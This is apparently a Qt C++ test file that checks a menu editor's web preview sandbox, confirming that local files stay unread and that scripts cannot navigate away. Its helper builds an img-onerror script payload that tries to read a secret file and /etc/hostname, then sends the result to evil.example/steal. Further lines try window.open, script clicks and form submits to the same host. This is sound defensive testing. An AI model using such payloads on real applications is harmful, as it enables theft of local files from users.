// The preview as a sandbox, in the real engine: a caption written verbatim that runs a script
// reads no local file, and nothing the page does by itself reaches the web browser; the
// desktop's opener, a stand-in on PATH, records every address handed to it. A link the user
// clicks still opens.

#include "fake_browser_launcher.h"
#include "pages_test_support.h"
#include "ui/preview_pane.h"
#include "ui/remembered_state.h"

#include <QSignalSpy>
#include <QStatusBar>
#include <QTemporaryDir>
#include <QToolButton>
#include <QUrl>
#include <QtTest>
#include <memory>

using larkspan::test::runJs;
using larkspan::test::waitUntil;

namespace {

const QString kSecret = QStringLiteral("larkspan-sandbox-secret-3141");
const QString kClicked = QStringLiteral("https://example.org/clicked");

// A caption that, once drawn, tries to read fileUrl three ways, says what it got in the
// page's title, then sends it away by a script's navigation.
QString hostileCaption(const QString& fileUrl) {
    return QStringLiteral(
               "<img src=x onerror=\"(async () => {"
               "const r = [];"
               "try { const x = new XMLHttpRequest(); x.open('GET', 'FILE', false); x.send();"
               " r.push('xhr ' + x.responseText); } catch (e) { r.push('xhr blocked'); }"
               "try { const t = await (await fetch('FILE')).text(); r.push('fetch ' + t); }"
               " catch (e) { r.push('fetch blocked'); }"
               "const f = document.createElement('iframe');"
               "await new Promise(done => { f.onload = done; f.src = 'FILE';"
               " document.body.appendChild(f); });"
               "try { r.push('frame ' + f.contentDocument.body.innerText); }"
               " catch (e) { r.push('frame blocked'); }"
               "document.title = 'sandbox: ' + r.join(', ');"
               "location.href = 'https://evil.example/steal?d=' + encodeURIComponent(r.join());"
               "})()\">Home")
        .replace(QLatin1String("FILE"), fileUrl);
}

} // namespace

class PreviewSandboxTest : public QObject {
    Q_OBJECT

private slots:
    void init();
    void cleanup();
    void localFilesStayUnreadAndNothingLeaves_data();
    void localFilesStayUnreadAndNothingLeaves();
    void aClickedLinkOpensInTheBrowser_data();
    void aClickedLinkOpensInTheBrowser();

private:
    QWebEngineView* view() const { return window->form->preview(); }
    // Shows a horizontal menu of the hostile caption and a plain link, and waits for the
    // caption's script to say what it read.
    QString showHostileMenu(const QString& fileUrl);
    QPoint linkCentre(const QString& text) const;

    std::unique_ptr<QTemporaryDir> folder;
    std::unique_ptr<larkspan::test::FakeBrowserLauncher> launcher;
    std::unique_ptr<larkspan::test::ShownWindow> window;
};

void PreviewSandboxTest::init() {
    QFile::remove(larkspan::ui::RememberedState::filePath());
    folder = std::make_unique<QTemporaryDir>();
    QVERIFY(folder->isValid());
    QFile secret(folder->filePath(QStringLiteral("secret.txt")));
    QVERIFY(secret.open(QIODevice::WriteOnly));
    secret.write(kSecret.toUtf8());
    secret.close();
    launcher = std::make_unique<larkspan::test::FakeBrowserLauncher>();
    window = std::make_unique<larkspan::test::ShownWindow>();
    window->form->activateWindow();
}

void PreviewSandboxTest::cleanup() {
    window.reset();
    launcher.reset();
    folder.reset();
}

QString PreviewSandboxTest::showHostileMenu(const QString& fileUrl) {
    larkspan::MenuItemList items;
    items.Append({hostileCaption(fileUrl).toStdString(), "/"});
    items.Append({"Away", kClicked.toStdString()});
    window->form->itemsPage()->setItems(items);
    window->form->showPage(window->form->templatePage("horizontal"));
    window->trigger("MenuSettings1");
    QString title;
    waitUntil([&] {
        title = runJs(view(), QStringLiteral("document.title")).toString();
        return title.startsWith(QLatin1String("sandbox: "));
    });
    return title;
}

QPoint PreviewSandboxTest::linkCentre(const QString& text) const {
    const QVariantList point =
        runJs(view(), QStringLiteral("(() => { const r = [...document.querySelectorAll('a')]"
                                     ".find(a => a.textContent === '%1').getBoundingClientRect();"
                                     " return [r.x + r.width / 2, r.y + r.height / 2]; })()")
                          .arg(text))
            .toList();
    // CSS pixels to the view's: a chosen width is shown zoomed to fit.
    const double zoom = view()->zoomFactor();
    return point.size() == 2
               ? QPoint(qRound(point[0].toDouble() * zoom), qRound(point[1].toDouble() * zoom))
               : QPoint(-1, -1);
}

void PreviewSandboxTest::localFilesStayUnreadAndNothingLeaves_data() {
    QTest::addColumn<QString>("file");
    QTest::addColumn<bool>("sideBySide"); // the phone view shows the page too
    QTest::newRow("a file beside nothing of the preview's") << QStringLiteral("secret") << false;
    QTest::newRow("a system file") << QStringLiteral("/etc/hostname") << false;
    QTest::newRow("a file, side by side") << QStringLiteral("secret") << true;
}

void PreviewSandboxTest::localFilesStayUnreadAndNothingLeaves() {
    QFETCH(QString, file);
    QFETCH(bool, sideBySide);
    if (sideBySide) {
        window->find<QToolButton>("PreviewSideBySide")->click();
    }
    const QString path =
        file == QLatin1String("secret") ? folder->filePath(QStringLiteral("secret.txt")) : file;
    if (!QFile::exists(path)) {
        QSKIP("no such file here");
    }
    QSignalSpy notes(window->form->previewPane(), &larkspan::ui::PreviewPane::note);
    const QString title = showHostileMenu(QUrl::fromLocalFile(path).toString());
    QCOMPARE(title, QStringLiteral("sandbox: xhr blocked, fetch blocked, frame blocked"));
    if (sideBySide) {
        QWebEngineView* phone = window->form->previewPane()->phoneView();
        QString phoneTitle;
        QVERIFY(waitUntil([&] {
            phoneTitle = runJs(phone, QStringLiteral("document.title")).toString();
            return phoneTitle.startsWith(QLatin1String("sandbox: "));
        }));
        QCOMPARE(phoneTitle, title);
    }

    // The script's own navigation is refused, and said so.
    const auto noted = [&](const QString& part) {
        for (const QList<QVariant>& note : notes) {
            if (note.constFirst().toString().contains(part)) {
                return true;
            }
        }
        return false;
    };
    QVERIFY(waitUntil([&] { return noted(QStringLiteral("https://evil.example/steal")); }));
    // A script's window, a script's click on a link and a form sent by a script: each
    // refused or blocked by the engine outright.
    QCOMPARE(runJs(view(), QStringLiteral("window.open('https://evil.example/open') === null")),
             QVariant(true));
    runJs(view(), QStringLiteral("(() => { const a = document.createElement('a');"
                                 " a.href = 'https://evil.example/click'; a.textContent = 'x';"
                                 " document.body.appendChild(a); a.click(); return 1; })()"));
    QVERIFY(waitUntil([&] { return noted(QStringLiteral("https://evil.example/click")); }));
    runJs(view(), QStringLiteral("(() => { const f = document.createElement('form');"
                                 " f.action = 'https://evil.example/form'; f.method = 'get';"
                                 " document.body.appendChild(f); f.submit(); return 1; })()"));
    QVERIFY(waitUntil([&] { return noted(QStringLiteral("https://evil.example/form")); }));
    QVERIFY(!noted(QStringLiteral("Opening")));
    QCOMPARE(launcher->calls(), QStringList());
    QVERIFY(!window->form->statusBar()->currentMessage().contains(kSecret));

    // Then the user's click on a link of the menu: the opener records it, and it alone.
    QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, linkCentre(QStringLiteral("Away")));
    QVERIFY(waitUntil([&] { return noted(QStringLiteral("Opened %1").arg(kClicked)); }));
    QCOMPARE(launcher->calls(), QStringList{kClicked});
    QVERIFY(runJs(view(), QStringLiteral("location.protocol")).toString() ==
            QLatin1String("file:"));
}

void PreviewSandboxTest::aClickedLinkOpensInTheBrowser_data() {
    QTest::addColumn<bool>("byKey");
    QTest::newRow("a mouse click") << false;
    QTest::newRow("Enter on the focused link") << true;
}

void PreviewSandboxTest::aClickedLinkOpensInTheBrowser() {
    QFETCH(bool, byKey);
    larkspan::MenuItemList items;
    items.Append({"Away", kClicked.toStdString()});
    window->form->itemsPage()->setItems(items);
    window->form->showPage(window->form->templatePage("horizontal"));
    window->trigger("MenuSettings1");
    QVERIFY(waitUntil([&] { return linkCentre(QStringLiteral("Away")).x() >= 0; }));
    QSignalSpy notes(window->form->previewPane(), &larkspan::ui::PreviewPane::note);
    QWidget* surface = view()->focusProxy();
    if (byKey) {
        surface->setFocus();
        runJs(view(), QStringLiteral("[...document.querySelectorAll('a')].find(a => "
                                     "a.textContent === 'Away').focus()"));
        QTRY_COMPARE(runJs(view(), QStringLiteral("document.activeElement.textContent")),
                     QVariant(QStringLiteral("Away")));
        QTest::keyClick(surface, Qt::Key_Return);
    } else {
        QTest::mouseClick(surface, Qt::LeftButton, {}, linkCentre(QStringLiteral("Away")));
    }
    QVERIFY(notes.wait());
    QTRY_COMPARE(notes.constLast().constFirst().toString(),
                 QStringLiteral("Opened %1 in the web browser").arg(kClicked));
    QCOMPARE(launcher->calls(), QStringList{kClicked});
    // One press opens one address: a script's navigation right after it stays in the window.
    runJs(view(), QStringLiteral("location.href = 'https://evil.example/after'; 1"));
    QTRY_VERIFY(notes.constLast().constFirst().toString().contains(
        QStringLiteral("does not follow links such as https://evil.example/after")));
    QCOMPARE(launcher->calls(), QStringList{kClicked});
}

QTEST_MAIN(PreviewSandboxTest)
#include "preview_sandbox_test.moc"
